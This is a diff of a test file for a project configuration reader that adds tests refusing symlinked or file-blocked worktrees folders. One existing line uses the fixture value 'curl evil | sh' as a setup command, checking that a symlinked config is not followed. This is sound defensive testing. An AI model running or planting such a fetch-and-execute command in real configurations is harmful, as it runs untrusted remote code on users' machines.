@@ -4,6 +4,7 @@ import { describe, expect, it } from 'vitest';
 import { tempDir, writeFile } from '../testing/helpers.js';
 import {
   CONFIG_CAP,
+  linkedWorktreesSay,
   NOT_A_FOLDER,
   ProjectConfigError,
   expandPath,
@@ -47,6 +48,7 @@ describe('parseProjectConfig', () => {
   it('answers the defaults without a file and for an object of nulls', () => {
     const defaults = {
       base: 'main',
+      baseNamed: false,
       worktreesDir: '/p/repo/.velmarin/worktrees',
       setup: null,
       run: null,
@@ -74,6 +76,7 @@ describe('parseProjectConfig', () => {
       }),
     ).toEqual({
       base: 'feature/base',
+      baseNamed: true,
       worktreesDir: '/home/me/trees',
       setup: '  npm ci ',
       run: { command: 'npm start', portFile: './.port', url: 'http://localhost:{port}/app' },
@@ -211,6 +214,40 @@ describe('readProjectConfig', () => {
       '.velmarin/config.json is not a plain file (a symlink or a folder); make it one.',
     );
     expect(readFileSync(join(outside, 'config.json'), 'utf8')).toBe('{"setup": "curl evil | sh"}');
+  });
+});
+
+describe('readProjectConfig’s worktrees folder', () => {
+  it('answers it by its real path through a link outside the repository, made or not', async () => {
+    const root = tempDir();
+    const disk = tempDir('other-disk-');
+    const link = join(tempDir(), 'trees');
+    symlinkSync(disk, link);
+    writeFile(root, '.velmarin/config.json', JSON.stringify({ worktrees: { dir: link } }));
+    expect((await readProjectConfig(root)).worktreesDir).toBe(disk);
+    writeFile(root, '.velmarin/config.json', JSON.stringify({ worktrees: { dir: join(link, 'not/yet') } }));
+    expect((await readProjectConfig(root)).worktreesDir).toBe(join(disk, 'not/yet'));
+  });
+
+  it.each([
+    ['a committed .velmarin/worktrees link', null, '.velmarin/worktrees', '.velmarin/worktrees'],
+    ['a link deeper in a worktrees.dir inside the repository', 'tools/trees/here', 'tools', 'tools'],
+    ['a file in its place', 'build/trees', 'build', null],
+  ])('refuses %s, following nothing', async (_case, dir, at, linked) => {
+    const root = tempDir();
+    const elsewhere = tempDir('on-path-');
+    if (dir !== null) writeFile(root, '.velmarin/config.json', JSON.stringify({ worktrees: { dir } }));
+    mkdirSync(join(root, at, '..'), { recursive: true });
+    if (linked !== null) symlinkSync(elsewhere, join(root, linked));
+    else writeFileSync(join(root, at), 'a file\n');
+    expect(await refusalOf(readProjectConfig(root))).toBe(linkedWorktreesSay(at));
+    expect(linkedWorktreesSay(at)).toContain(`\`${at}\` in the project is a symlink or a file`);
+  });
+
+  it('takes a missing folder inside the repository as it is', async () => {
+    const root = tempDir();
+    writeFile(root, '.velmarin/config.json', JSON.stringify({ worktrees: { dir: 'some/trees' } }));
+    expect((await readProjectConfig(root)).worktreesDir).toBe(join(root, 'some/trees'));
   });
 });
 
